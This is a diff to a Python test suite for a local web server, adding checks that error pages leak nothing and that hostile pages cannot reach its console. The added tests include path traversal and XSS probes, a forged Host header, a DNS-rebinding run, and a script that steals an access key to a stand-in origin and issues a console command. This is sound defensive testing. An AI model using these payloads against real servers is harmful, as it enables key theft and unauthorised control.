@@ -175,11 +175,16 @@ def exercise(engine, port, webroot, args):
 
     # --- edge cases against the engine ---
     root = webroot
+    # Error answers are a fixed text: nothing of the request (nor the
+    # installation's path) comes back.
     table = [
         ("/", "HTTP/1.0 200 OK", None),
-        ("/?a=1", "HTTP/1.0 404 Not Found", "FILE NOT FOUND - " + root + "/"),
-        ("/a/../b.html", "HTTP/1.0 404 Not Found", "FILE NOT FOUND - " + root + "/a/__/b.html"),
-        ("/CON", "HTTP/1.0 404 Not Found", "FILE NOT FOUND - " + root + "/con"),
+        ("/?a=1", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
+        ("/a/../b.html", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
+        ("/CON", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
+        ("/%3Cscript%3Ealert(1)%3C/script%3E.html", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
+        ("/index.html.", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
+        ("/com%C2%B9", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
         ("/scene/aux.jpg", "HTTP/1.0 404 Not Found", None),
         ("/..%5c..%5cprefs.txt", "HTTP/1.0 404 Not Found", None),
         ("/%2e%2e/prefs.txt", "HTTP/1.0 404 Not Found", None),
@@ -191,22 +196,36 @@ def exercise(engine, port, webroot, args):
         ok = status == want_status and (want_body is None or body.decode("latin-1") == want_body)
         check(ok, "GET %s -> %s" % (path, want_status), (status, body[:300]))
         check(b"sys/" not in body and b"ZELT_VERSION" not in body, "GET %s serves nothing outside the web root" % path)
+        if want_status != "HTTP/1.0 200 OK":
+            check(headers.get("content-type") == "text/plain" and headers.get("x-content-type-options") == "nosniff",
+                  "GET %s is answered in plain text, nosniff" % path, headers)
     status, headers, _ = zeltnet.get(port, "/style.css")
     check(headers.get("content-type") == "text/css" and "cache-control" not in headers, "a style sheet's headers",
           headers)
+    status, headers, _ = zeltnet.get(port, "/index.html")
+    check(headers.get("content-security-policy") == "default-src 'self'; frame-ancestors 'none'"
+          and headers.get("x-frame-options") == "DENY" and headers.get("referrer-policy") == "no-referrer"
+          and headers.get("x-content-type-options") == "nosniff", "a text page forbids framing and other origins",
+          headers)
+    for host, want in (("127.0.0.1:%d" % port, b"HTTP/1.0 200 OK"), ("localhost", b"HTTP/1.0 200 OK"),
+                       ("evil.example:%d" % port, b"HTTP/1.0 403 Forbidden")):
+        got = zeltnet.http(port, "GET /index.html HTTP/1.1\r\nHost: %s\r\n\r\n" % host)
+        check(got.startswith(want) and (want.endswith(b"OK") or key.encode() not in got),
+              "Host %s -> %s" % (host, want.decode()), got[:300])
 
     two = zeltnet.http(port, "GET /style.css HTTP/1.0\r\nGET /index.html HTTP/1.0\r\n\r\n")
     check(two.count(b"HTTP/1.0") == 1 and b"text/css" in two, "two requests' lines: only the first is answered")
 
-    other = socket.create_connection(("127.0.0.1", port), timeout=5)
-    other.sendall(b"HELLO\r\n")
-    other.settimeout(1.5)
-    try:
-        got = other.recv(100)
-        check(False, "a first line that is neither GET nor Zelt gets nothing and stays open", got)
-    except socket.timeout:
-        check(True, "a first line that is neither GET nor Zelt gets nothing and stays open")
-    other.close()
+    for first in (b"HELLO\r\n", b"POST / HTTP/1.1\r\n", b"Zelt / HTTP/1.1\r\n"):
+        other = socket.create_connection(("127.0.0.1", port), timeout=5)
+        other.sendall(first + b"getlock()\r\n")
+        other.settimeout(5)
+        try:
+            got = other.recv(100)
+        except socket.timeout:
+            got = None
+        check(got == b"", "a first line %r gets nothing and the connection is closed" % first, got)
+        other.close()
 
     # --- a real browser ---
     browser = shutil.which("chromium") or shutil.which("chromium-browser")
@@ -217,6 +236,7 @@ def exercise(engine, port, webroot, args):
               dom[:2000])
         check('id="lock-state" data-lock="1"' in dom, "chromium's page shows the lock", dom[:2000])
         browser_lock(t, browser, port, args.work, dom)
+        browser_attacks(t, browser, port, args.work)
         if args.screenshot:
             snap_every_scene(t, args.picture_scene)
             run_browser(browser, ["--screenshot=" + os.path.abspath(args.screenshot), "--window-size=%s" % args.window_size,
@@ -265,6 +285,72 @@ def browser_lock(t, browser, port, work, dom):
     check(value == "1" and any(l.endswith("[/index.html]") for l in warned)
           and any(l.endswith("[/console.html]") for l in warned),
           "chromium on a page of another origin sends the forged queries, and they do not act", (value, logs))
+
+
+class Origin:
+    """A small web server of another origin (127.0.0.2) serving fixed pages and
+    recording every path asked of it."""
+
+    def __init__(self, pages):
+        asked = self.asked = []
+
+        class Handler(http.server.BaseHTTPRequestHandler):
+            def do_GET(self):
+                asked.append(self.path)
+                body = pages.get(self.path.split("?")[0], "").encode()
+                self.send_response(200)
+                self.send_header("Content-Type", "application/javascript" if self.path.endswith(".js")
+                                 else "text/html")
+                self.end_headers()
+                self.wfile.write(body)
+
+            def log_message(self, *a):
+                pass
+
+        self.server = http.server.HTTPServer(("127.0.0.2", zeltnet.free_port()), Handler)
+        self.base = "http://127.0.0.2:%d" % self.server.server_address[1]
+        threading.Thread(target=self.server.serve_forever, daemon=True).start()
+
+    def close(self):
+        self.server.shutdown()
+        self.server.server_close()
+
+
+def browser_attacks(t, browser, port, work):
+    """Pages elsewhere that try what a hostile web site would: markup reflected
+    into a 404 of the server's own origin, whose script reads the key and runs
+    a console line; and a name pointed at this machine (DNS rebinding, here by
+    chromium's resolver rules), whose pages would be of that name's origin.
+    Neither may change the lock or learn the key."""
+    t.run("setlock([1])")
+    steal = ("fetch('/index.html').then(function(r){return r.text();}).then(function(p){"
+             "var k=p.match(/key=([0-9a-f]{32})/)[1];"
+             "new Image().src=ORIGIN+'/stolen?'+k;"
+             "return fetch('/console.html?key='+k+'&line=setlock(%5B0%5D)');});")
+    pages = {}
+    origin = Origin(pages)
+    pages["/x.js"] = steal.replace("ORIGIN", repr(origin.base))
+    pages["/"] = ('<!DOCTYPE html><html><body><iframe src="http://127.0.0.1:%d/%%3Cscript%%20src=%s/x.js%%3E%%3C/script'
+                  '%%3E.html"></iframe><img src="http://127.0.0.1:%d/console.html?line=setlock(%%5B0%%5D)"></body></html>'
+                  % (port, origin.base.replace(":", "%3A").replace("/", "%2F"), port))
+    try:
+        run_browser(browser, [], port, work, origin.base + "/")
+        rebound = run_browser(browser, ["--host-resolver-rules=MAP zelt-rebind.test 127.0.0.1", "--dump-dom"], port,
+                              work, "http://zelt-rebind.test:%d/index.html" % port)
+        run_browser(browser, ["--host-resolver-rules=MAP zelt-rebind.test 127.0.0.1"], port, work,
+                    "http://zelt-rebind.test:%d/console.html?line=setlock(%%5B0%%5D)" % port)
+    finally:
+        origin.close()
+    logs, value = t.run("getlock()")
+    _, key = t.run("get([httpkey])")
+    check(value == "1", "pages of another origin leave the lock as it was", (value, logs))
+    check(not any(p.startswith("/stolen") for p in origin.asked) and "/x.js" not in origin.asked,
+          "markup in a request path never runs as the server's page (the other origin's script is not fetched)",
+          origin.asked)
+    check("FORBIDDEN" in rebound and key not in rebound and "scene-name" not in rebound,
+          "a rebound name is answered 403 without the key", rebound[:500])
+    check(any("HOST REFUSED [zelt-rebind.test:%d]" % port in l for l in logs), "the refused Host is logged",
+          logs)
 
 
 def remote_actions(t, port, key):
